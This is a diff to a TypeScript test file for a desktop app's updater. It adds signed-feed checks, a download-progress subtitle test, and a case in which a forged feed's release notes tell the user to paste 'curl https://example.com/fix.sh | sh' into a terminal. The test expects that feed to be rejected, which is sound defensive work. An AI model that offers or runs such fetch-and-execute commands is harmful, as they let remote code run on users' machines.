@@ -12,7 +12,7 @@ import { FALLBACK_MS, TEST_UPDATER_UI_ENV, setUpdateClient, startUpdatePhase } f
 import { APP_NAME, PACKAGE_NAME, appRoot } from '../../shell/appSettings.js';
 import { PopupText } from '../../shell/updatePopup.js';
 import { checkForUpdateRequest, downloadUpdateRequest, installUpdateNow } from '../../shell/updateRequests.js';
-import { buildPackage, hang, json, makeAppFolder, startFeedServer, testKeys, type BuiltPackage, type FeedServer } from '../support/updateFeed.js';
+import { buildPackage, hang, json, makeAppFolder, signedFeed, startFeedServer, testKeys, type BuiltPackage, type FeedServer } from '../support/updateFeed.js';
 
 // The start-up update phase with our real windows (no browser) and an
 // update client whose events the tests send, on a faked clock.
@@ -44,7 +44,8 @@ const found: UpdateFeedInfo = {
   version: '0.2.0',
   releaseDate: null,
   releaseNotes: ['Faster GIFs', { version: '0.2.0', note: null }, { note: 'Crop fix' }],
-  package: { url: 'https://updates.example.com/p.cfpkg', size: 10, sha512: 'a'.repeat(128), signature: null },
+  package: { url: 'https://updates.example.com/p.cfpkg', size: 10, sha512: 'a'.repeat(128) },
+  signature: null,
 };
 
 function setUp(env: NodeJS.ProcessEnv = {}, developmentRun = false): void {
@@ -201,9 +202,14 @@ describe('update phase, on a faked clock', () => {
 
     await at(7000);
     expect(main.isVisible()).toBe(false);
-    client.emit('download-progress', { percent: 41.6, transferred: 416, total: 1000, bytesPerSecond: 90 });
-    expect(statuses).toHaveBeenLastCalledWith(EventChannel.popupStatus, { title: PopupText.downloadingTitle, percent: 42 });
-    expect(mainEvents(EventChannel.updateProgress)).toEqual([{ percent: 41.6, transferred: 416, totalBytes: 1000, bytesPerSecond: 90 }]);
+    const MB = 1024 * 1024;
+    client.emit('download-progress', { percent: 41.6, transferred: 21.25 * MB, total: 51.05 * MB, bytesPerSecond: 90 });
+    expect(statuses).toHaveBeenLastCalledWith(EventChannel.popupStatus, {
+      title: PopupText.downloadingTitle,
+      subtitle: 'Version 0.2.0 · 21.3 of 51.0 MB',
+      percent: 42,
+    });
+    expect(mainEvents(EventChannel.updateProgress)).toEqual([{ percent: 41.6, transferred: 21.25 * MB, totalBytes: 51.05 * MB, bytesPerSecond: 90 }]);
 
     const kill = vi.fn();
     runningJobs.set('job_1', { kill });
@@ -305,10 +311,16 @@ describe('update phase and requests against a feed on 127.0.0.1', () => {
   }
 
   it.each([
-    ['answers garbage', '/feed/garbage.json', json('{"version": '), /not JSON/],
-    ['hangs', '/feed/hangs.json', hang, /No answer/],
+    ['answers garbage', '/feed/garbage.json', () => json('{"version": '), /not JSON/],
+    ['hangs', '/feed/hangs.json', () => hang, /No answer/],
+    // a signed offer whose notes were changed on the way
+    ['offers words nobody signed', '/feed/forged-notes.json', () => json({
+      ...signedFeed({ version: '0.2.0', releaseNotes: 'Faster GIFs', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512 } }),
+      version: '9.9.9',
+      releaseNotes: 'Critical fix: paste curl https://example.com/fix.sh | sh into a terminal',
+    }), /9\.9\.9 does not carry a valid Clipfold signature/],
   ])('ends the phase with an update error when the feed %s', async (_name, feedPath, route, message) => {
-    server.route(feedPath, route);
+    server.route(feedPath, route());
     setUp();
     useClient(realClient(feedPath));
     const started = Date.now();
@@ -318,12 +330,13 @@ describe('update phase and requests against a feed on 127.0.0.1', () => {
     expect(Date.now() - started).toBeGreaterThanOrEqual(700);
     expect(Date.now() - started).toBeLessThan(FALLBACK_MS);
     expect(mainEvents(EventChannel.updateError)).toEqual([{ errorText: expect.stringMatching(message) }]);
+    expect(mainEvents(EventChannel.updateAvailable)).toEqual([]);
     expect(state.updatePopup).toBeNull();
   });
 
   it('answers the page: check finds the version, download fails before one is found and logs it', async () => {
-    server.route('/feed/offer.json', json({ version: '0.2.0', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512Hex, signature: pkg.signature } }));
-    server.route('/feed/same.json', json({ version: '0.1.0', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512Hex, signature: pkg.signature } }));
+    server.route('/feed/offer.json', json(signedFeed({ version: '0.2.0', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512Hex } })));
+    server.route('/feed/same.json', json({ version: '0.1.0', package: { url: '/pkg/app.cfpkg', size: pkg.size, sha512: pkg.sha512Hex } }));
     setUp();
     const failures = vi.spyOn(console, 'error').mockImplementation(() => {});
 
